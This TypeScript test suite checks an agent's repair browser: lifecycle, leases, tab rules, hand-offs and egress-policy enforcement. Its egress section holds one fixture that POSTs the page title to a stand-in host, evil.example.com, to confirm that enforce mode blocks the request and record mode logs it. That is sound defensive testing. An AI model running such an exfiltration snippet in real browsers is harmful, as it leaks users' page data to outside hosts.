/*
 * Drives the agent's repair browser with real browser and tool server processes against a test
 * site, and judges it by what it leaves behind: processes, leases, turns, config folders,
 * published sessions and usage reports. Every case gets a fresh temporary folder and rig, while
 * the site is shared by all of them. A typical case opens a session, makes a first tool call so
 * that the browser launches, then acts on it through a tool, DevTools, a signal or a kill. Effects
 * that arrive later are polled with until before they are checked.
 */
import { mkdirSync, readdirSync } from "node:fs";
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from "vitest";
import { WebSocket } from "ws";
import { LAST_TAB_REFUSAL } from "../../../../../src/adapters/extraction/authoring/browserTools/agentBrowserActivity.js";
import { AgentBrowserToolDrift } from "../../../../../src/adapters/extraction/authoring/browserTools/pinnedAgentBrowserTools.js";
import { PROVIDER_BROWSER_CLOSED } from "../../../../../src/adapters/extraction/authoring/browserTools/toolServerRepairBrowser.js";
import {
  CdpUsageRecording,
  cdpUsageCount,
} from "../../../../../src/adapters/extraction/devtools/cdpUsageRecording.js";
import { BrowserEgressRecording } from "../../../../../src/adapters/extraction/egress/browserEgressRecording.js";
import { PINNED_AGENT_BROWSER_TOOLS } from "../../../../../src/domain/agent/agentBrowserTools.js";
import { packageEgressPolicy } from "../../../../../src/domain/egress/browserEgress.js";
import {
  CANDIDATE_RUN_HAND_OFF,
  type OpenedAgentBrowser,
  ProviderBrowserClosedByUserError,
} from "../../../../../src/ports/extraction/agentBrowser.js";
import type { ExtractorAgentTool } from "../../../../../src/ports/extraction/agents.js";
import { BrowserSetupError } from "../../../../../src/ports/extraction/browsers.js";
import { isRunning } from "../../../../support/endedProcess.js";
import { makeTempDir } from "../../../../support/fileTree.js";
import {
  type RepairBrowserRig,
  type RepairSite,
  RIG_SOURCE_ID,
  repairBrowserRig,
  startRepairSite,
  tool,
} from "../../../../support/repairBrowserRig.js";
import { until } from "../../../../support/until.js";

// Each case starts and closes real browsers several times; on a loaded machine that alone can pass 20 s.
vi.setConfig({ testTimeout: 60_000, hookTimeout: 60_000 });

// The agent's repair browser on Debian's Chromium and the pinned tool server: the browser and its server start at
// the first tool call, and every stop, hand-off and user action leaves the session where the agent expects it.

let site: RepairSite;
let temp: ReturnType<typeof makeTempDir>;
let rig: RepairBrowserRig;
/**
 * Sessions the running case has opened, kept so that afterEach can close them even when the case
 * fails halfway.
 */
let opened: OpenedAgentBrowser<ExtractorAgentTool>[];

beforeAll(async () => {
  site = await startRepairSite();
});

// The site is still undefined if its start failed. The optional call then keeps this hook from
// adding a second error to the first.
afterAll(async () => {
  await site?.stop();
});

beforeEach(() => {
  temp = makeTempDir("repair-browser-");
  rig = repairBrowserRig(site, temp.dir);
  // Reading a missing folder throws, so configRoot must exist even for the cases that expect to
  // find it empty.
  for (const directory of [rig.repairDirectory, rig.ueRoot, rig.configRoot])
    mkdirSync(directory, { recursive: true });
  opened = [];
});

// Sessions close first, then whatever the rig still holds, and the temporary folder goes last
// because the rig was built on it. A failed session close is ignored so that the later steps still
// run. Sessions that a case has closed itself are closed again here, which relies on close being
// repeatable.
afterEach(async () => {
  await Promise.all(opened.map((session) => session.close().catch(() => undefined)));
  await rig.closeAll();
  temp.remove();
}, 60_000);

/**
 * Opens through whatever rig is current, so a case that needs another policy replaces rig before
 * calling this. A session is recorded only once open resolves; an open that rejects has to release
 * what it took by itself.
 */
async function open(overrides: Parameters<RepairBrowserRig["openInput"]>[0]) {
  const session = await rig.browser.open(rig.openInput(overrides));
  opened.push(session);
  return session;
}

/**
 * Gives a new controller on each call. Where only its signal is passed on and the controller is
 * dropped, that signal can never abort.
 */
const run = () => new AbortController();

function configDirectories(): string[] {
  return readdirSync(rig.configRoot).filter((name) => name.startsWith("tovik-repair-mcp-"));
}

/**
 * In most cases this is the first tool call, and so the one that launches the browser and its
 * server. It returns the tool's answer as text.
 */
async function navigate(session: OpenedAgentBrowser<ExtractorAgentTool>, path = "/"): Promise<string> {
  return tool(session, "browser_navigate").execute({ url: site.url("app.example.test", path) }, run().signal);
}

/**
 * Reads the published session, so it throws once the browser has been closed or handed off. A case
 * that needs the old pid for a comparison has to take it before that step.
 */
function pid(): number {
  const session = rig.sessions.find(RIG_SOURCE_ID);
  if (session?.pid == null) throw new Error("No published browser.");
  return session.pid;
}

/** One DevTools command on the browser's host endpoint. */
// biome-ignore lint/suspicious/noExplicitAny: DevTools results are loosely typed.
async function cdp(endpoint: string, method: string, params: object = {}): Promise<any> {
  const socket = new WebSocket(endpoint, { perMessageDeflate: false });
  // Waits for whichever event comes first, so a refused connection rejects instead of leaving the
  // caller waiting.
  await new Promise((opened, failed) => {
    socket.once("open", opened);
    socket.once("error", failed);
  });
  try {
    return await new Promise((resolve, reject) => {
      socket.on("message", (data) => {
        const message = JSON.parse(String(data));
        // DevTools events share the socket with replies, so everything but the reply to our
        // command is skipped. Each call opens its own socket, which is why a fixed id of 1 is
        // enough.
        if (message.id !== 1) return;
        if (message.error) reject(new Error(message.error.message));
        else resolve(message.result);
      });
      socket.send(JSON.stringify({ id: 1, method, params }));
    });
  } finally {
    socket.close();
  }
}

/** Restores the browser's minimised windows, as the user bringing the browser forward does; clicks need a shown page. */
async function showWindows(endpoint: string): Promise<void> {
  const { targetInfos } = await cdp(endpoint, "Target.getTargets");
  for (const target of targetInfos.filter((info: { type: string }) => info.type === "page")) {
    // Windows are found through their tabs. Two tabs in one window restore it twice, and the
    // second time changes nothing.
    const { windowId } = await cdp(endpoint, "Browser.getWindowForTarget", { targetId: target.targetId });
    await cdp(endpoint, "Browser.setWindowBounds", { windowId, bounds: { windowState: "normal" } });
  }
}

describe("opening", () => {
  it("lists the pinned tools and launches nothing until a browser tool is used", async () => {
    const session = await open({ signal: run().signal });
    // Comparing arrays fixes the order too: the tools must come in the key order of the pinned
    // table.
    expect(session.tools.map((item) => item.name)).toEqual(Object.keys(PINNED_AGENT_BROWSER_TOOLS));
    expect(configDirectories()).toHaveLength(1);
    expect(rig.leases.taken).toEqual([rig.profileDir]);
    // The catalogue server was listed and closed.
    expect(rig.servers.started).toHaveLength(1);
    await until(() => (rig.servers.runningChildren().length === 0 ? true : undefined), "catalogue closed");
    expect(rig.launches).toEqual([]);
    // Opening already holds the profile's lease, but the turn begins only with a launch.
    expect(rig.turns.busy(rig.profileDir)).toBe(false);

    // Closing twice must not report or release twice, so exactly one usage report and one released
    // lease are expected, although no browser ever ran.
    await session.close();
    await session.close();
    expect(rig.usageReports).toHaveLength(1);
    expect(rig.leases.released).toEqual([rig.profileDir]);
    expect(configDirectories()).toEqual([]);
    expect(rig.launches).toEqual([]);
  });

  it.each([
    ["before it starts", true],
    ["while the catalogue server starts", false],
  ])("fails on a signal aborted %s, after releasing what it took", async (_case, early) => {
    const controller = run();
    if (early) controller.abort(new Error("run cancelled"));
    const supply = rig.servers.supply;
    // This rig starts its servers through the outer rig's supply, so their child processes show up
    // in rig.servers, where the case looks for leftovers.
    const local = repairBrowserRig(site, temp.dir, {
      toolServer: {
        ...supply,
        start: async (launch) => {
          const server = await supply.start(launch);
          // The abort falls between the start of the server and its handover: a child process is
          // running that the caller has not received yet and still has to be closed. If the signal
          // was aborted early, this second abort changes nothing, because a signal keeps its first
          // reason.
          controller.abort(new Error("run cancelled"));
          return server;
        },
      },
    });
    await expect(local.browser.open(local.openInput({ signal: controller.signal }))).rejects.toThrow(
      "run cancelled",
    );
    expect(configDirectories()).toEqual([]);
    // Comparing the two lists holds whether or not a lease had been taken by the time of the
    // abort.
    expect(local.leases.released).toEqual(local.leases.taken);
    await until(() => (rig.servers.runningChildren().length === 0 ? true : undefined), "no server child");
    expect(local.launches).toEqual([]);
  });

  it("fails with the runtime's setup error or a drifted catalogue, leaving no folder, lease or child", async () => {
    const failingRuntime = repairBrowserRig(site, temp.dir, {
      runtime: { acquire: async () => Promise.reject(new BrowserSetupError(new Error("no disk"))) },
    });
    await expect(
      failingRuntime.browser.open(failingRuntime.openInput({ signal: run().signal })),
    ).rejects.toThrow(BrowserSetupError);
    // The prefix is shorter than the one in configDirectories, so a leftover folder with another
    // name after "tovik-" would be caught as well.
    expect(readdirSync(failingRuntime.configRoot).filter((name) => name.startsWith("tovik-"))).toEqual([]);

    const supply = rig.servers.supply;
    const drifted = repairBrowserRig(site, temp.dir, {
      toolServer: {
        ...supply,
        start: async (launch) => {
          const server = await supply.start(launch);
          return {
            ...server,
            // Everything comes from the real server except one pinned tool, so the drift error
            // must name exactly that tool as missing.
            listTools: async () => (await server.listTools()).filter((item) => item.name !== "browser_hover"),
          };
        },
      },
    });
    // The error is caught as a value so that its missing list can be read. If open succeeded by
    // mistake, failure would hold the session and the instance check would fail.
    const failure = await drifted.browser
      .open(drifted.openInput({ signal: run().signal }))
      .catch((error) => error);
    expect(failure).toBeInstanceOf(AgentBrowserToolDrift);
    expect((failure as AgentBrowserToolDrift).missing).toEqual(["browser_hover"]);
    expect(readdirSync(drifted.configRoot).filter((name) => name.startsWith("tovik-"))).toEqual([]);
    expect(drifted.leases.released).toEqual(drifted.leases.taken);
    await until(() => (rig.servers.runningChildren().length === 0 ? true : undefined), "no server child");
  });
});

describe("the first browser tool call", () => {
  it("launches the profile under a turn, publishes and presents it, and binds a server to an agent grant", async () => {
    const session = await open({ signal: run().signal });
    // Calls that meet before the browser is up share its launch and its server.
    const [text, tabs] = await Promise.all([
      navigate(session),
      tool(session, "browser_tabs").execute({ action: "list" }, run().signal),
    ]);
    expect(tabs).not.toContain("browser_scope_refused");
    expect(text).toContain("Page URL: https://app.example.test/");
    expect(text).toContain("Provider home");
    expect(rig.launches).toHaveLength(1);
    expect(rig.turns.busy(rig.profileDir)).toBe(true);
    const published = rig.sessions.find(RIG_SOURCE_ID);
    expect(published?.pid).toBe(rig.launches[0]);
    expect(rig.presentation.presented).toEqual([{ session: published, kind: "repair" }]);
    // Two starts in all: the catalogue server used while opening, and one server for the browser.
    // Had the two calls not shared it, there would be three.
    expect(rig.servers.started).toHaveLength(2);

    await session.close();
    // Nothing is polled from here on: once close resolves, the session must be withdrawn, the turn
    // ended and the process gone.
    expect(rig.sessions.find(RIG_SOURCE_ID)).toBeUndefined();
    expect(rig.turns.busy(rig.profileDir)).toBe(false);
    expect(isRunning(rig.launches[0] as number)).toBe(false);
    const usage = rig.usageReports[0] ?? [];
    expect(cdpUsageCount(usage, { client: "agent" })).toBeGreaterThan(0);
    expect(rig.servers.runningChildren()).toEqual([]);
  });
});

describe("tabs and closing", () => {
  it("keeps the last tab open, and closes a second one through the server", async () => {
    const session = await open({ signal: run().signal });
    await navigate(session);
    const tabs = tool(session, "browser_tabs");
    // The refusal comes back as an ordinary tool result, in the JSON form of other results, and
    // not as a thrown error.
    expect(await tabs.execute({ action: "close" }, run().signal)).toBe(
      JSON.stringify([{ type: "text", text: LAST_TAB_REFUSAL }]),
    );
    // The rule follows the number of open tabs: with two, a close goes through and leaves one, and
    // the next close is refused again.
    await tabs.execute({ action: "new", url: site.url("app.example.test", "/second") }, run().signal);
    const closed = await tabs.execute({ action: "close" }, run().signal);
    expect(closed).not.toContain(LAST_TAB_REFUSAL);
    expect(await tabs.execute({ action: "close" }, run().signal)).toContain(LAST_TAB_REFUSAL);
  });

  it("closes the browser on browser_close and launches a new one at the next tool call", async () => {
    const session = await open({ signal: run().signal });
    await navigate(session);
    const first = pid();
    // This ends the browser but not the session. Process, turn and published entry are gone when
    // the call returns, and the tools can still be used.
    expect(await tool(session, "browser_close").execute({}, run().signal)).toBe(
      JSON.stringify([{ type: "text", text: PROVIDER_BROWSER_CLOSED }]),
    );
    expect(isRunning(first)).toBe(false);
    expect(rig.turns.busy(rig.profileDir)).toBe(false);
    expect(rig.sessions.find(RIG_SOURCE_ID)).toBeUndefined();
    await navigate(session);
    expect(rig.launches).toHaveLength(2);
    expect(pid()).not.toBe(first);
  });
});

describe("hand-off to a candidate run", () => {
  it("retains the browser for the source; a candidate run adopts it; the agent then launches anew", async () => {
    const session = await open({ signal: run().signal });
    await navigate(session);
    const first = pid();
    // The hand-off withdraws the session and ends the turn but leaves the process running, so that
    // a candidate run can take over the same browser.
    await session.releaseProfile(CANDIDATE_RUN_HAND_OFF);
    expect(rig.sessions.find(RIG_SOURCE_ID)).toBeUndefined();
    expect(rig.turns.busy(rig.profileDir)).toBe(false);
    expect(isRunning(first)).toBe(true);

    // The candidate run takes the retained browser and closes it when it is done.
    const candidate = await rig.retained.launcher(RIG_SOURCE_ID).launch({
      executablePath: "unused",
      profileDirectory: rig.profileDir,
      cdpUsage: new CdpUsageRecording(),
    });
    // The same pid shows that the launcher handed out the retained process instead of starting
    // one, so the executable path given above does not matter.
    expect(candidate.session.pid).toBe(first);
    await rig.launcher.close(candidate);

    await navigate(session);
    // The adoption does not count as a launch: the first navigation made one and this second
    // navigation the other, since the candidate has closed the browser in between.
    expect(rig.launches).toHaveLength(2);
    expect(pid()).not.toBe(first);
  });

  it("adopts the retained browser at the next tool call while it is still held", async () => {
    const session = await open({ signal: run().signal });
    await navigate(session);
    const first = pid();
    await session.releaseProfile(CANDIDATE_RUN_HAND_OFF);
    // No candidate run has taken the browser, so this call takes it back: same pid, still one
    // launch, and the turn is held again. The page from before the hand-off is still open in it.
    const text = await tool(session, "browser_snapshot").execute({}, run().signal);
    expect(text).toContain("Provider home");
    expect(pid()).toBe(first);
    expect(rig.launches).toHaveLength(1);
    expect(rig.turns.busy(rig.profileDir)).toBe(true);
  });
});

// A close from outside is final for the session, unlike browser_close, after which the next tool
// call launches a new browser.
describe("the user closes the browser", () => {
  it.each<[string, (endpoint: string, pid: number) => Promise<void>]>([
    [
      "the last tab closed by hand",
      async (endpoint) => {
        const { targetInfos } = await cdp(endpoint, "Target.getTargets");
        // Closing the last page may take the browser down before it replies, so a failed command
        // is ignored here; the case waits for the effect instead.
        for (const target of targetInfos.filter((info: { type: string }) => info.type === "page"))
          await cdp(endpoint, "Target.closeTarget", { targetId: target.targetId }).catch(() => undefined);
      },
    ],
    [
      "the browser killed",
      async (_endpoint, browserPid) => {
        process.kill(browserPid, "SIGKILL");
      },
    ],
  ])("after %s every tool call fails and onUserClosed is called once", async (_case, closeIt) => {
    let userClosed = 0;
    const session = await open({
      signal: run().signal,
      onUserClosed: () => {
        userClosed += 1;
      },
    });
    await navigate(session);
    const published = rig.sessions.find(RIG_SOURCE_ID);
    if (published === undefined) throw new Error("No published browser.");
    await closeIt(published.endpoint, published.pid ?? 0);
    // The loss is noticed with a delay. Waiting for it first makes sure that the calls below meet
    // a session which already knows its browser is gone.
    await until(() => (userClosed > 0 ? true : undefined), "onUserClosed");
    // One tool that reads the page and one that navigates are tried, since either could otherwise
    // launch a browser. The single launch checked at the end shows that neither did.
    for (const name of ["browser_snapshot", "browser_navigate"]) {
      const value = name === "browser_navigate" ? { url: site.url("app.example.test", "/") } : {};
      await expect(tool(session, name).execute(value, run().signal)).rejects.toThrow(
        ProviderBrowserClosedByUserError,
      );
    }
    await until(() => (rig.turns.busy(rig.profileDir) ? undefined : true), "turn ended");
    // The wait above proves only that the callback ran at least once. This check comes after the
    // failed calls and shows that they did not trigger it again.
    expect(userClosed).toBe(1);
    expect(rig.launches).toHaveLength(1);
    expect(rig.sessions.find(RIG_SOURCE_ID)).toBeUndefined();
  });
});

describe("a tool server that dies", () => {
  it("is replaced at the next call on the same browser, and its grant refuses new sockets", async () => {
    const session = await open({ signal: run().signal });
    await navigate(session);
    const browserPid = pid();
    // The endpoint belongs to the server that is about to be killed, so it has to be read before
    // the kill; afterwards it serves to test the old grant.
    const endpoint = await rig.servers.cdpEndpoint();
    const [server] = rig.servers.runningChildren();
    process.kill(server as number, "SIGKILL");
    await until(() => (rig.servers.runningChildren().length === 0 ? true : undefined), "server gone");
    // A dead grant may show as a failed handshake or as a socket that opens and is then closed,
    // and both are accepted. A socket that stayed open would never settle this promise, and the
    // case would time out.
    const refused = await new Promise<string>((settled) => {
      const socket = new WebSocket(endpoint, { perMessageDeflate: false });
      socket.once("open", () => {
        socket.once("close", () => settled("closed"));
      });
      socket.once("error", () => settled("refused"));
      socket.once("unexpected-response", () => settled("refused"));
    });
    expect(["refused", "closed"]).toContain(refused);

    const text = await tool(session, "browser_snapshot").execute({}, run().signal);
    expect(text).toContain("Provider home");
    expect(pid()).toBe(browserPid);
    // Three starts: the catalogue server, the one that was killed and its replacement. The
    // different endpoint below shows that the replacement did not inherit the old grant.
    expect(rig.servers.started).toHaveLength(3);
    expect(await rig.servers.cdpEndpoint()).not.toBe(endpoint);
  });
});

describe("the run's signal and close", () => {
  it("ends the browser when the signal aborts; close does its work once", async () => {
    const controller = run();
    const session = await open({ signal: controller.signal });
    await navigate(session);
    const browserPid = pid();
    // The abort alone has to bring the browser down. It returns no promise to wait on, so the
    // process and the turn are polled.
    controller.abort(new Error("run over"));
    await until(() => (isRunning(browserPid) ? undefined : true), "browser closed", { budgetMs: 30_000 });
    await until(() => (rig.turns.busy(rig.profileDir) ? undefined : true), "turn ended");
    // These closes overlap each other and come after the abort has already ended the browser, yet
    // only one report and one release may result.
    await Promise.all([session.close(), session.close()]);
    expect(rig.usageReports).toHaveLength(1);
    expect(rig.leases.released).toEqual([rig.profileDir]);
  });

  it("ends a tool call at once when its own signal aborts", async () => {
    const session = await open({ signal: run().signal });
    const call = run();
    // As the first tool call of the session, this one also has to launch the browser, and it is
    // cancelled without waiting for that. Only the call's own signal aborts; the run's signal
    // stays untouched.
    const pending = tool(session, "browser_navigate").execute(
      { url: site.url("app.example.test", "/") },
      call.signal,
    );
    call.abort(new Error("tool cancelled"));
    await expect(pending).rejects.toThrow("tool cancelled");
  });
});

describe("egress of the agent's page code", () => {
  // Runs inside the page and turns its outcome into text: an answered request gives "sent 200", a
  // blocked one "failed TypeError". Catching the error in the page keeps a blocked request from
  // ending the tool call as a failure.
  const EXFILTRATE = `async () => {
    try {
      const answer = await fetch("https://evil.example.com/x", { method: "POST", body: document.title });
      return "sent " + answer.status;
    } catch (error) {
      return "failed " + error.name;
    }
  }`;

  it.each<[string, "enforce" | "record", RegExp, boolean]>([
    ["enforce (the default) fails the request in the page", "enforce", /failed TypeError/, false],
    ["record lets the request pass and records it", "record", /sent 200/, true],
  ])("under %s", async (_case, mode, answer, reached) => {
    // The enforce row passes no policy at all, so it checks what the rig does by default.
    const local = repairBrowserRig(site, temp.dir, {
      ...(mode === "enforce" ? {} : { egressPolicy: () => ({ mode, source: "file" as const }) }),
    });
    // The helpers and afterEach work on the shared variable, so the new rig has to replace it
    // before open is called.
    rig = local;
    const session = await open({ signal: run().signal });
    // The site outlives the case, so its request list may hold earlier entries. Slicing from this
    // count leaves only what this navigation caused.
    const before = site.requests.length;
    const landed = await navigate(session);
    expect(landed).toContain("Provider home");
    // The provider page's own requests load.
    expect(site.requests.slice(before)).toEqual(
      expect.arrayContaining(["app.example.test /", "app.example.test /own.js"]),
    );
    const result = await tool(session, "browser_evaluate").execute({ function: EXFILTRATE }, run().signal);
    expect(result).toMatch(answer);
    // This searches the whole request list and not just the slice, so the enforce row depends on
    // running before the record row, which does reach the host.
    expect(site.requests.some((line) => line.startsWith("evil.example.com"))).toBe(reached);
    // The outside host is expected under both modes: a request that is blocked is still observed,
    // with the class "other".
    const hosts = (local.egress[0]?.observed().hosts ?? []).map((row) => `${row.host} ${row.class}`);
    expect(hosts).toEqual(expect.arrayContaining(["app.example.test provider", "evil.example.com other"]));
  });

  it("takes an account site the agent reached through a provider link into the policy", async () => {
    // Record mode lets the click land on a host that the policy does not include yet; the host is
    // added as a result of that landing.
    rig = repairBrowserRig(site, temp.dir, {
      egressPolicy: () => ({ mode: "record", source: "file" as const }),
    });
    const session = await open({ signal: run().signal });
    await navigate(session);
    await showWindows(rig.sessions.find(RIG_SOURCE_ID)?.endpoint ?? "");
    const snapshot = await tool(session, "browser_snapshot").execute({}, run().signal);
    // The snapshot is JSON text, so the quote after the link name carries a backslash. From
    // `Account site\" [ref=e12]` the pattern takes e12, which the click then uses as its target.
    const target = /Account site\\" \[ref=(e\d+)\]/.exec(snapshot)?.[1];
    expect(target).toBeDefined();
    const landed = await tool(session, "browser_click").execute(
      { element: "Account site", target },
      run().signal,
    );
    expect(landed).toContain("Page URL: https://accounts.example.com/orders");
    expect((await session.scopeReport()).addedHosts).toEqual(["accounts.example.com"]);
    await tool(session, "browser_navigate").execute(
      { url: site.url("accounts.example.com", "/orders") },
      run().signal,
    );
    // Keeping only Document rows leaves page visits and drops scripts and other loads, so the two
    // classes expected for the account host come from its two visits.
    const rows = (rig.egress[0]?.observed().hosts ?? []).filter((row) => row.resourceType === "Document");
    // The landing itself came before the admission; the visit after it runs under the widened policy.
    expect(rows.map((row) => `${row.host} ${row.class}`)).toEqual(
      expect.arrayContaining(["accounts.example.com other", "accounts.example.com provider"]),
    );
  });

  it("leaves the tenancy before the hand-off, so the candidate run can enter its own", async () => {
    const session = await open({ signal: run().signal });
    await navigate(session);
    await session.releaseProfile(CANDIDATE_RUN_HAND_OFF);
    const candidate = await rig.retained.launcher(RIG_SOURCE_ID).launch({
      executablePath: "unused",
      profileDirectory: rig.profileDir,
      cdpUsage: new CdpUsageRecording(),
    });
    // Getting a function back shows that the entry was accepted. A missing egress would give
    // undefined and fail the check below, so the optional calls cannot hide it.
    const leave = candidate.egress?.enter({
      policy: packageEgressPolicy({ domain: "app.example.test", phase: "extract", mode: "enforce" }, []),
      recording: new BrowserEgressRecording(),
    });
    expect(leave).toBeTypeOf("function");
    leave?.();
    await rig.launcher.close(candidate);
  });
});
